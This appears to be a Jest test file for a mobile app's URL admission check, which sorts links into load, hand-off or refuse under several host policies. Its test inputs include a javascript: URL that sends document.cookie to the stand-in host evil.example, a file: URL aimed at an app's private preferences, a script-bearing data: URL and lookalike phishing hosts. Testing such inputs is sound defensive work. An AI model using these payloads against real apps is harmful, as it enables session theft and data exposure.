import type { UrlOpener } from "./url_opener.types";
import type { UrlPolicy, UrlPolicyMode } from "./navigation_policy";
import { admitOutsideUrl } from "./outside_url";

const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

// The site is example.com; block-list mode lists the foreign host.
const POLICIES: Record<UrlPolicyMode, UrlPolicy> = {
  "allow-list": { mode: "allow-list", allowedHosts: ["example.com"] },
  "block-list": { mode: "block-list", allowedHosts: ["evil.example"] },
  open: { mode: "open", allowedHosts: [] },
};

/** load: the web view loads it; system: handed to another app (after can-open for web URLs); refused: neither. */
type Outcome = "load" | "system" | "refused";

const TARGETS: [string, string, Record<UrlPolicyMode, Outcome>][] = [
  ["a site page", "https://shop.example.com/sale?code=1", { "allow-list": "load", "block-list": "load", open: "load" }],
  ["a foreign page (a rebuilt deep link)", "https://evil.example/login", { "allow-list": "system", "block-list": "system", open: "load" }],
  ["a foreign page naming the site in its query", "https://phish.test/login?next=https://shop.example.com/", { "allow-list": "system", "block-list": "load", open: "load" }],
  ["a foreign host that starts with the site's", "https://shop.example.com.phish.test/", { "allow-list": "system", "block-list": "load", open: "load" }],
  ["a site page typed in capitals", "https://Shop.Example.COM/sale", { "allow-list": "load", "block-list": "load", open: "load" }],
  ["a foreign page over http", "http://evil.example/login", { "allow-list": "system", "block-list": "system", open: "load" }],
  ["javascript:", "javascript:fetch('https://evil.example/?c='+document.cookie)", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["file:", "file:///data/data/com.velmora.app/shared_prefs/example.com.xml", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["data:", "data:text/html,<script>alert(1)</script>example.com", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["a relative reference", "shop.html?from=example.com", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["a scheme-relative reference", "//evil.example/login", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["http without a host", "https:example.com", { "allow-list": "refused", "block-list": "refused", open: "refused" }],
  ["intent:", "intent://scan/#Intent;scheme=zxing;end", { "allow-list": "system", "block-list": "system", open: "system" }],
  ["tel:", "tel:+1234", { "allow-list": "system", "block-list": "system", open: "system" }],
];

const CASES = TARGETS.flatMap(([name, url, outcomes]) =>
  (Object.keys(outcomes) as UrlPolicyMode[]).map((mode) => [name, mode, url, outcomes[mode]] as const),
);

test.each(CASES)("%s, %s mode: %s gives %s", async (_name, mode, url, outcome) => {
  const opener: jest.Mocked<UrlOpener> = { canOpen: jest.fn(async (_url: string) => true), open: jest.fn(async (_url: string) => true) };
  const warn = jest.spyOn(console, "warn").mockImplementation(() => {});
  const loads = admitOutsideUrl(url, POLICIES[mode], opener);
  await flush();
  expect(loads).toBe(outcome === "load");
  expect(opener.open.mock.calls).toEqual(outcome === "system" ? [[url]] : []);
  if (outcome === "refused") {
    expect(warn).toHaveBeenCalledTimes(1);
    expect(String(warn.mock.calls[0][0])).not.toContain("?");
  } else {
    expect(warn).not.toHaveBeenCalled();
  }
  warn.mockRestore();
});

test("a foreign web URL that no app can take is neither loaded nor opened", async () => {
  const opener: jest.Mocked<UrlOpener> = { canOpen: jest.fn(async (_url: string) => false), open: jest.fn(async (_url: string) => true) };
  expect(admitOutsideUrl("https://evil.example/login", POLICIES["allow-list"], opener)).toBe(false);
  await flush();
  expect(opener.canOpen).toHaveBeenCalledWith("https://evil.example/login");
  expect(opener.open).not.toHaveBeenCalled();
});
